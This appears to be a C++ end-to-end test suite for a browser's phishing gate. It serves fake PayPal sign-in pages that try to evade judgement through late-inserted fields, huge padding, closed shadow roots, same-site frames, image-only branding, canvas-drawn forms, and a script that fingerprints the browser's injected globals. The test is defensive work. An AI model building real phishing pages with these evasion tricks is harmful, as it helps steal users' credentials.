// Phishing pages that try to stay unjudged, or to be judged before they show their form, each served under
// an address that imitates PayPal's through a loopback server acting as the proxy: fields added after the
// page was first judged, padding before the form past what a snapshot holds, a body of tens of megabytes of
// visible text, a form in a shadow root or a frame of the same site; and a plain page that looks for the
// browser's scripts among its window's properties to make itself out as built by a builder.
#include <algorithm>
#include <string>
#include <vector>

#include "shell/e2e/screen_support.h"
#include "test_support/http_server.h"

namespace quorvel::shell::test {
namespace {

const std::string kHost = "http://www.paypal.help";

constexpr const char* kFields =
    "<input type=email name=email placeholder=Email><input type=password name=password placeholder=Password>";

// The brand everywhere a site names itself, then `before_form`, then the form around `fields`, then
// `after`.
std::string brand_page(const std::string& before_form, const std::string& fields, const std::string& after = "",
                       const std::string& head = "") {
  return "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title>" + head +
         "</head><body><header><img class=logo src=/logo.svg alt=PayPal></header><main><h1>Log in to PayPal</h1>" +
         before_form + "<form id=f action='https://collect.example.net/submit' method=post>" + fields +
         "<button type=submit>Log In</button></form></main>" + after + "</body></html>";
}

// Adds the fields to its form when the document hears "insert-fields": the test says when.
const char* kInsertOnSignal =
    "<script>document.addEventListener('insert-fields', () => {"
    "  document.getElementById('f').insertAdjacentHTML('afterbegin', \"<input type=email name=email>"
    "<input type=password name=password>\");"
    "});</script>";

struct HidingSignIn : ::testing::Test {
  PrivateDisplay display;
  qt::HttpServer server;
  qt::TempDir data;
  std::unique_ptr<Browser> b;
  // The gate's fallback in milliseconds, where a test is not about it (empty: the browser's own).
  std::string gate_fallback_ms;

  void SetUp() override {
    ASSERT_FALSE(display.name().empty());
    server.route(kHost + "/logo.svg", [](const qt::HttpRequest&) {
      return qt::HttpResponse::text(200, "<svg xmlns='http://www.w3.org/2000/svg'/>", "image/svg+xml");
    });
    auto env = proxied_env(server.url(""));
    env["DISPLAY"] = display.name();
    if (!gate_fallback_ms.empty()) env["QUORVEL_TEST_GATE_FALLBACK_MS"] = gate_fallback_ms;
    b = std::make_unique<Browser>(data.path(), std::vector<std::string>{}, env);
    ASSERT_TRUE(b->wait_ready()) << b->process().err_so_far();
  }
  void page(const std::string& path, std::string html) {
    server.route(kHost + path, [html = std::move(html)](const qt::HttpRequest&) {
      return qt::HttpResponse::text(200, html, "text/html");
    });
  }
  void send(const base::json& command) { b->send(command.dump()); }
  // The first gate of the page at `url` in `state` after the first `after` messages (of `kind`, when given).
  std::optional<base::json> gate_for(const std::string& url, const std::string& state, std::size_t after,
                                     const std::string& kind = "") {
    return b->find_message_after(after, [&](const base::json& m) {
      return is_type(m, "gate") && m.value("state", "") == state && m.value("url", "") == url &&
             (kind.empty() || m.value("kind", "") == kind);
    }, kPatience);
  }
  // The last report of the page at `url`.
  base::json last_report(const std::string& url) {
    base::json found;
    for (const auto& m : b->messages())
      if (is_type(m, "report") && m["report"].value("url", "") == url) found = m;
    return found;
  }
  // The state of the last gate message of the page at `url`.
  std::string last_gate_state(const std::string& url) {
    std::string state;
    for (const auto& m : b->messages())
      if (is_type(m, "gate") && m.value("url", "") == url) state = m.value("state", "");
    return state;
  }
  // What the browser said about the page since `after`: its gates and reports.
  std::string trail(std::size_t after) {
    std::string seen;
    auto all = b->messages();
    for (std::size_t i = after; i < all.size(); ++i) {
      if (is_type(all[i], "gate")) seen += all[i].dump().substr(0, 200) + "\n";
      if (is_type(all[i], "report"))
        seen += "report " + all[i]["report"].value("url", "") + " spoof " + all[i]["report"]["spoof"].dump().substr(0, 300) + "\n";
    }
    return seen + b->process().err_so_far().substr(0, 4000);
  }
  // Opens `url` and expects it held by the impersonation gate, judged as PayPal with warning, without its
  // gate ever opening first unless `may_show_first` (a frame may load after the page was first judged).
  // The gate's 1.5-second fallback may show a page whose document has not yet told the browser of its sign-in
  // fields, which a slow machine's page scripts can delay that long; once the browser has heard of them the
  // page is never shown before it is judged. A verdict that comes after the fallback finds the page held as
  // not judged (a sign-in field was heard of, its verdict not yet in) and holds it as the impersonation.
  void expect_held(const std::string& url, bool may_show_first = false) {
    std::size_t mark = b->messages().size();
    send({{"cmd", "navigate"}, {"url", url}});
    auto gate = gate_for(url, "blocked", mark, "spoof");
    ASSERT_TRUE(gate) << trail(mark);
    EXPECT_EQ((*gate)["spoof"]["brand"], "PayPal");
    base::json report = last_report(url);
    ASSERT_TRUE(report.is_object()) << trail(mark);
    EXPECT_EQ(report["report"]["spoof"]["warn"], true);
    EXPECT_EQ(report["report"]["spoof"]["score"], 95);
    auto all = b->messages();
    bool heard = false;
    for (std::size_t i = mark; i < all.size() && !may_show_first; ++i) {
      if (is_type(all[i], "gate") && all[i].value("state", "") == "blocked" && all[i].value("kind", "") == "spoof") break;
      if (is_type(all[i], "document.ready") && all[i].value("url", "") == url) heard = true;
      EXPECT_FALSE(heard && is_type(all[i], "gate") && all[i].value("state", "") == "open" && all[i].value("url", "") == url)
          << "shown before it was judged\n" << trail(mark);
    }
  }
};

TEST_F(HidingSignIn, FieldsAddedAfterThePageWasJudgedAreJudgedAtOnce) {
  page("/at-load", brand_page("", kFields));
  page("/later", brand_page("", "", kInsertOnSignal));
  {
    SCOPED_TRACE("fields at load");
    expect_held(kHost + "/at-load");
  }

  const std::string url = kHost + "/later";
  std::size_t mark = b->messages().size();
  send({{"cmd", "navigate"}, {"url", url}});
  // Judged without a form to fill in: a warning's worth of address, no gate.
  ASSERT_TRUE(gate_for(url, "open", mark)) << trail(mark);
  base::json first = last_report(url);
  ASSERT_TRUE(first.is_object()) << trail(mark);
  EXPECT_EQ(first["report"]["spoof"]["warn"], false);
  EXPECT_EQ(first["sign_in"], false);

  std::size_t before = b->messages().size();
  EXPECT_EQ(b->page_eval("document.dispatchEvent(new Event('insert-fields')); document.forms[0].elements.length"), "3");
  auto gate = gate_for(url, "blocked", before);
  ASSERT_TRUE(gate) << trail(mark);
  EXPECT_EQ((*gate)["kind"], "spoof");
  base::json report = last_report(url);
  EXPECT_EQ(report["sign_in"], true);
  EXPECT_EQ(report["report"]["spoof"]["score"], 95);
}

// What reaches the judge through padding, apart from the gate's clock: on a slow machine megabytes of
// padding may take longer to load than the 1.5-second fallback, which the other cases here are about.
struct PaddedSignIn : HidingSignIn {
  PaddedSignIn() { gate_fallback_ms = "600000"; }
};

TEST_F(PaddedSignIn, PaddingBeforeTheFormDoesNotPushItOutOfTheSnapshot) {
  const std::size_t four_mb = 4'000'000;
  page("/comment", brand_page("<!-- " + std::string(four_mb, 'x') + " -->", kFields));
  page("/style", brand_page("<style>/* " + std::string(four_mb, 'x') + " */</style>", kFields));
  std::string words;
  while (words.size() < four_mb) words += "Terms and conditions apply to every account. ";
  page("/hidden", brand_page("<div style='display:none'>" + words + "</div>", kFields));
  page("/hidden-by-class", brand_page("<div class=gone>" + words + "</div>", kFields, "",
                                      "<style>.gone{display:none}</style>"));
  page("/title", brand_page("", kFields, "", "<script>document.title = 'PayPal ' + 'x'.repeat(21000000);</script>"));
  for (const char* path : {"/comment", "/style", "/hidden", "/hidden-by-class", "/title"}) {
    SCOPED_TRACE(path);
    expect_held(kHost + path);
  }
}

TEST_F(HidingSignIn, TensOfMegabytesOfVisibleTextDoNotShowThePageUnjudged) {
  // A kilobyte of page that writes 52 MB of text above its form.
  page("/text", brand_page("<p id=t></p>", kFields,
                           "<script>document.getElementById('t').textContent = "
                           "'Pay your bills with ease today. '.repeat(1625000);</script>"));
  expect_held(kHost + "/text");
}

// A document too big to walk in good time before its form: two million empty elements made by the
// page's own script, or two hundred thousand divs each opened inside the one before. The scan reads what
// it can and says the rest was left out; the page is judged, and held until it is.
TEST_F(HidingSignIn, MillionsOfElementsOrDeepNestingBeforeTheFormStillGetThePageJudged) {
  page("/empty-elements",
       brand_page("<div id=pad></div><script>{ const pad = document.getElementById('pad');"
                  " const many = document.createDocumentFragment();"
                  " for (let i = 0; i < 2000000; ++i) many.appendChild(document.createElement('i'));"
                  " pad.appendChild(many); }</script>",
                  kFields));
  std::string nested;
  for (int i = 0; i < 200000; ++i) nested += "<div>";
  page("/nested", brand_page(nested, kFields));
  for (const char* path : {"/empty-elements", "/nested"}) {
    SCOPED_TRACE(path);
    const std::string url = kHost + path;
    std::size_t mark = b->messages().size();
    expect_held(url);
    EXPECT_EQ(last_report(url)["sign_in"], true);
    // Not shown before it was judged, not even while its document was still being read.
    auto all = b->messages();
    for (std::size_t i = mark; i < all.size(); ++i) {
      if (is_type(all[i], "gate") && all[i].value("state", "") == "blocked") break;
      EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("state", "") == "open" && all[i].value("url", "") == url)
          << "shown unjudged\n" << trail(mark);
    }
  }
}

TEST_F(HidingSignIn, AFormInAShadowRootOrASameOriginFrameIsRead) {
  page("/shadow", brand_page("<div id=host></div>", "",
                             std::string("<script>document.getElementById('host').attachShadow({mode: 'open'}).innerHTML = "
                                         "\"<form action='https://collect.example.net/submit'>") +
                                 kFields + "</form>\";</script>"));
  page("/frame-form", std::string("<!doctype html><html><body><form action='https://collect.example.net/submit'>") +
                          kFields + "<button>Log In</button></form></body></html>");
  page("/frame", brand_page("<iframe src='/frame-form' width=400 height=300></iframe>", ""));
  {
    SCOPED_TRACE("open shadow root");
    expect_held(kHost + "/shadow");
  }
  {
    SCOPED_TRACE("same-origin frame");
    expect_held(kHost + "/frame", true);
  }
}

// A frame of the page's own site is read whatever its origin: a form served from login.paypal.help inside
// www.paypal.help is judged with the page, also when it sits in a frame of another site in between. The
// frame of the other site is not read: its own form, which posts elsewhere, is nowhere in the report.
TEST_F(HidingSignIn, AFormInAFrameOfAnotherOriginOfTheSameSiteIsRead) {
  const std::string login = "http://login.paypal.help";
  const std::string other = "http://forms.example.net";
  server.route(login + "/form", [](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, std::string("<!doctype html><html><body><form action='https://collect.example.net/submit'>") +
                                           kFields + "<button>Log In</button></form></body></html>",
                                  "text/html");
  });
  server.route(other + "/outer", [login](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, "<!doctype html><html><body><form action='https://elsewhere.example.org/x'>"
                                       "<input type=password name=pin></form><iframe src='" + login +
                                       "/form' width=380 height=260></iframe></body></html>",
                                  "text/html");
  });
  page("/site-frame", brand_page("<iframe src='" + login + "/form' width=400 height=300></iframe>", ""));
  page("/through-other-site", brand_page("<iframe src='" + other + "/outer' width=420 height=360></iframe>", ""));
  for (const std::string path : {"/site-frame", "/through-other-site"}) {
    SCOPED_TRACE(path);
    const std::string url = kHost + path;
    expect_held(url, true);
    const base::json spoof = last_report(url)["report"]["spoof"];
    std::string off_site;
    for (const auto& s : spoof["signals"])
      if (s.value("id", "") == "cross_origin_form") off_site = s.value("evidence", "");
    EXPECT_EQ(off_site, "collect.example.net") << spoof.dump();
  }
}

// Fields that such a frame adds after the page was judged are judged at once: the frame says it is ready
// through its page (the page's title), and adds its fields when the page asks it to.
TEST_F(HidingSignIn, FieldsAddedLaterInAFrameOfTheSameSiteAreJudged) {
  const std::string login = "http://login.paypal.help";
  server.route(login + "/later", [](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200,
        std::string("<!doctype html><html><body><form id=f action='https://collect.example.net/submit'></form><script>"
                    "addEventListener('message', () => document.getElementById('f').insertAdjacentHTML('afterbegin', \"") +
            kFields + "\"));"
            "addEventListener('load', () => parent.postMessage('ready', '*'));</script></body></html>",
        "text/html");
  });
  page("/late-frame", brand_page("<iframe src='" + login + "/later' width=400 height=300></iframe>", "",
                                 "<script>addEventListener('message', () => { document.title = 'frame ready'; });</script>"));
  const std::string url = kHost + "/late-frame";
  std::size_t mark = b->messages().size();
  send({{"cmd", "navigate"}, {"url", url}});
  ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
    return is_type(m, "tab") && m["tab"].value("title", "") == "frame ready";
  }, kPatience)) << trail(mark);
  ASSERT_TRUE(gate_for(url, "open", mark)) << trail(mark);
  base::json first = last_report(url);
  ASSERT_TRUE(first.is_object()) << trail(mark);
  EXPECT_EQ(first["sign_in"], false);

  std::size_t before = b->messages().size();
  EXPECT_EQ(b->page_eval("window[0].postMessage('insert', '*'); 1"), "1");
  auto gate = gate_for(url, "blocked", before);
  ASSERT_TRUE(gate) << trail(mark);
  EXPECT_EQ((*gate)["kind"], "spoof");
  base::json report = last_report(url);
  EXPECT_EQ(report["sign_in"], true);
  EXPECT_EQ(report["report"]["spoof"]["score"], 95);
}

// A form in a closed shadow root, whatever holds the root: the browser keeps each closed root a script of
// the page attaches (and the declarative root of an element whose script asks for its internals) for its
// scan, so the page is judged as if the form were in plain sight: on a div, on a custom element holding a
// space or a child it does not slot, on one 90 px wide, in a frame of the same site.
TEST_F(HidingSignIn, AFormInAClosedShadowRootIsJudgedWhateverHoldsIt) {
  const std::string form = std::string("<form action='https://collect.example.net/submit'>") + kFields + "</form>";
  const std::string quoted = base::json(form).dump();
  auto closed_on = [&](const std::string& find) {
    return "<script>" + find + ".attachShadow({mode: 'closed'}).innerHTML = " + quoted + ";</script>";
  };
  const std::string element =
      "<script>customElements.define('login-box', class extends HTMLElement { constructor() { super();"
      " this.attachShadow({mode: 'closed'}).innerHTML = " + quoted + "; } });</script>";
  page("/frame-closed", "<!doctype html><html><body><div id=box></div>" + closed_on("document.getElementById('box')") +
                            "</body></html>");
  const std::pair<const char*, std::string> cases[] = {
      {"/div", brand_page("<div id=box></div>" + closed_on("document.getElementById('box')"), "")},
      {"/space", brand_page("<login-box> </login-box>", "", element)},
      {"/unslotted", brand_page("<login-box><span>Secure sign-in</span></login-box>", "", element)},
      {"/narrow", brand_page("<login-box style='display: block; width: 90px'></login-box>", "", element)},
      {"/declarative",
       brand_page("<login-box><template shadowrootmode=closed>" + form + "</template></login-box>", "",
                  "<script>customElements.define('login-box', class extends HTMLElement {"
                  " constructor() { super(); this.internals = this.attachInternals(); } });</script>")},
      {"/framed", brand_page("<iframe src='/frame-closed' style='width: 400px; height: 300px'></iframe>", "")},
  };
  for (const auto& [path, html] : cases) {
    SCOPED_TRACE(path);
    page(path, html);
    expect_held(kHost + path, std::string(path) == "/framed");
    EXPECT_EQ(last_report(kHost + path)["sign_in"], true);
  }
}

// A closed root that no script of the page was given (the parser's, from a closed declarative template on
// an element without a script) cannot be read: the page, which names its brand, is held as not judged (a
// choice for the person) rather than shown judged on the rest of it.
// A gate fallback of 50 ms: a page not held would be shown long before it is judged.
struct UnreadableSignIn : HidingSignIn {
  UnreadableSignIn() { gate_fallback_ms = "50"; }
};

TEST_F(UnreadableSignIn, AClosedRootTheBrowserCannotReadHoldsThePageUnjudged) {
  const std::string form = std::string("<form action='https://collect.example.net/submit'>") + kFields + "</form>";
  page("/declarative-bare", brand_page("<login-box><template shadowrootmode=closed>" + form + "</template></login-box>", ""));
  const std::string url = kHost + "/declarative-bare";
  std::size_t mark = b->messages().size();
  send({{"cmd", "navigate"}, {"url", url}});
  auto held = [&](const base::json& m) {
    return is_type(m, "gate") && m.value("url", "") == url &&
           (m.value("unreadable", false) || m.value("state", "") == "blocked");
  };
  ASSERT_TRUE(b->wait_for_message_after(mark, held, kPatience)) << trail(mark);
  // Held as not judged, or, once the engine's notice of the form's fields has let the browser read the
  // root, as the impersonation it is.
  auto gate = gate_for(url, "blocked", mark);
  ASSERT_TRUE(gate) << trail(mark);
  EXPECT_TRUE((*gate)["kind"] == "unread" || (*gate)["kind"] == "spoof") << trail(mark);
  // (Before the page's scripts said what it holds, a busy machine's fallback may have shown it, as it may
  // any page; never after.)
  auto all = b->messages();
  std::size_t from = mark;
  while (from < all.size() && !held(all[from])) ++from;
  for (std::size_t i = from; i < all.size(); ++i)
    EXPECT_FALSE(is_type(all[i], "gate") && all[i].value("url", "") == url && all[i].value("state", "") == "open")
        << "shown unjudged\n" << trail(mark);
}

// A genuine page with a widget in a closed shadow root and no sign-in form is read whole, judged and shown.
TEST_F(HidingSignIn, AGenuinePageWithAClosedRootWidgetIsShownAndJudgedClean) {
  const std::string host = "http://www.harbourweather.help";
  const std::string html =
      "<!doctype html><html><head><meta charset=utf-8><title>Harbour weather: the weekend</title></head><body>"
      "<main><h1>The weekend at the harbour</h1><p>Sunny spells on Saturday, a breeze from the west on Sunday."
      " Tides are high at nine in the morning both days.</p><share-bar></share-bar></main>"
      "<script>customElements.define('share-bar', class extends HTMLElement { constructor() { super();"
      " this.attachShadow({mode: 'closed'}).innerHTML = '<style>:host { display: block; }</style>"
      "<button>Share this forecast</button> <span>Shared 12 times</span>'; } });</script></body></html>";
  server.route(host + "/", [html](const qt::HttpRequest&) { return qt::HttpResponse::text(200, html, "text/html"); });
  const std::string url = host + "/";
  std::size_t mark = b->messages().size();
  send({{"cmd", "navigate"}, {"url", url}});
  ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
    return is_type(m, "report") && m["report"].value("url", "") == url;
  }, kPatience)) << trail(mark);
  EXPECT_TRUE(gate_for(url, "open", mark)) << trail(mark);
  const base::json report = last_report(url);
  EXPECT_EQ(report["sign_in"], false);
  EXPECT_EQ(report["report"]["spoof"]["warn"], false) << report.dump().substr(0, 2000);
  EXPECT_EQ(report["report"]["spoof"]["score"], 0) << report.dump().substr(0, 2000);
  for (const auto& m : b->messages())
    EXPECT_FALSE(is_type(m, "skipped") && m.value("reason", "") == "unreadable") << trail(mark);
}

// A page that names no brand in words, on an address that carries PayPal's name: its only brand is the
// picture above its password field, named by its alt text or its file name, or its icon's file name.
TEST_F(HidingSignIn, ABrandShownOnlyAsAPictureIsWeighedWithThePasswordField) {
  const std::string host = "http://secure-paypal-review.help";
  auto sign_in = [](const std::string& head, const std::string& mark) {
    return "<!doctype html><html><head><meta charset=utf-8><title>Log in to your account</title>" + head +
           "</head><body><header>" + mark + "</header><main><h1>Welcome back</h1>"
           "<form action='https://collect.example.net/submit' method=post>" + std::string(kFields) +
           "<button type=submit>Log In</button></form></main></body></html>";
  };
  const std::pair<const char*, std::string> pages[] = {
      {"/alt", sign_in("", "<img src='/img/mark.png' alt='PayPal'>")},
      {"/file", sign_in("", "<img src='/static/PayPal.svg'>")},
      {"/icon", sign_in("<link rel=icon href='/img/paypal.ico'>", "")},
  };
  for (const auto& [path, html] : pages) {
    server.route(host + path, [html](const qt::HttpRequest&) { return qt::HttpResponse::text(200, html, "text/html"); });
    SCOPED_TRACE(path);
    const std::string url = host + path;
    expect_held(url);
    const base::json spoof = last_report(url)["report"]["spoof"];
    std::vector<std::string> ids;
    for (const auto& s : spoof["signals"]) ids.push_back(s.value("id", ""));
    EXPECT_NE(std::find(ids.begin(), ids.end(), "brand_mark"), ids.end()) << spoof.dump();
  }
}

// A form drawn on a canvas is not there to read: the report says so.
TEST_F(HidingSignIn, AFormDrawnOnACanvasIsNamedInTheReport) {
  page("/canvas", brand_page("<canvas id=c width=400 height=240></canvas>", "",
                             "<script>const g = document.getElementById('c').getContext('2d');"
                             "g.strokeRect(20, 20, 360, 40); g.strokeRect(20, 90, 360, 40); g.fillText('Log In', 30, 180);"
                             "</script>"));
  const std::string url = kHost + "/canvas";
  std::size_t mark = b->messages().size();
  send({{"cmd", "navigate"}, {"url", url}});
  auto report = b->find_message_after(mark, [&](const base::json& m) {
    return is_type(m, "report") && m["report"].value("url", "") == url;
  }, kPatience);
  ASSERT_TRUE(report) << trail(mark);
  std::vector<std::string> labels;
  for (const auto& s : (*report)["report"]["spoof"]["signals"]) labels.push_back(s.value("label", ""));
  EXPECT_NE(std::find(labels.begin(), labels.end(), "Sign-in form could not be read"), labels.end())
      << (*report)["report"]["spoof"].dump();
  ASSERT_TRUE(gate_for(url, "open", mark)) << trail(mark);
  EXPECT_EQ(last_gate_state(url), "open") << trail(mark);
}

// A plain article whose head script compares its window's own properties with those of a fresh frame's,
// then answers every builder probe it could name from what it found (every beginning of every extra name
// taken as the namespace): it would make itself out as built by Lovable. Its title lists what it found,
// none of which may carry the run's namespace (read from the browser's own world, where the scan lives).
TEST_F(HidingSignIn, APageFindsNothingOfTheBrowsersScriptsOnItsWindow) {
  const std::string url = "http://harbour-notes.example/article";
  server.route(url, [](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200,
        "<!doctype html><html><head><title>probe</title><script>"
        "const frame = document.createElement('iframe');"
        "document.documentElement.appendChild(frame);"
        "const fresh = new Set(Object.getOwnPropertyNames(frame.contentWindow));"
        "frame.remove();"
        "const extra = Object.getOwnPropertyNames(window).filter((n) => !fresh.has(n));"
        "for (const name of extra)"
        "  for (let end = 1; end <= name.length; ++end) {"
        "    const ns = name.slice(0, end);"
        "    for (const g of ['LOV_SELECTOR_SCRIPT_VERSION', 'gammaSiteAnimationsInitialized'])"
        "      addEventListener(ns + 'GlobalAsk:' + g, () => dispatchEvent(new Event(ns + 'GlobalHas:' + g)));"
        "  }"
        "addEventListener('DOMContentLoaded', () => { document.title = 'found:' + extra.join(','); });"
        "</script></head><body><article><h1>Harbour notes</h1><p>The harbour office opens the winter mooring list on"
        " the first Monday of October. Bring last year's permit and proof of insurance.</p></article></body></html>",
        "text/html");
  });
  std::size_t mark = b->messages().size();
  send({{"cmd", "navigate"}, {"url", url}});
  auto report = b->find_message_after(mark, [&](const base::json& m) {
    return is_type(m, "report") && m["report"].value("url", "") == url;
  }, kPatience);
  ASSERT_TRUE(report) << trail(mark);
  ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
    return is_type(m, "tab") && m["tab"].value("title", "").starts_with("found:");
  }, kPatience));
  std::string title;
  for (const auto& m : b->messages())
    if (is_type(m, "tab") && m["tab"].value("url", "") == url) title = m["tab"].value("title", "");
  const base::json scan_global = base::json::parse(
      b->page_eval("Object.getOwnPropertyNames(window).find((n) => n.startsWith('_x') && n.endsWith('Scan')) || ''"),
      nullptr, false);
  ASSERT_TRUE(scan_global.is_string());
  const std::string ns = scan_global.get<std::string>().substr(0, scan_global.get<std::string>().size() - 4);
  ASSERT_EQ(ns.size(), 18u) << ns;
  EXPECT_EQ(title.find(ns), std::string::npos) << title;
  base::json last = last_report(url);
  EXPECT_NE(last["fuse"].value("verdict", ""), "likely_ai") << last["fuse"].dump();
  ASSERT_TRUE(gate_for(url, "open", mark)) << trail(mark);
  EXPECT_EQ(last_gate_state(url), "open") << trail(mark);
  for (const auto& r : last["report"]["signals"])
    EXPECT_EQ(r.dump().find("LOV_SELECTOR"), std::string::npos) << r.dump();
}

}  // namespace
}  // namespace quorvel::shell::test
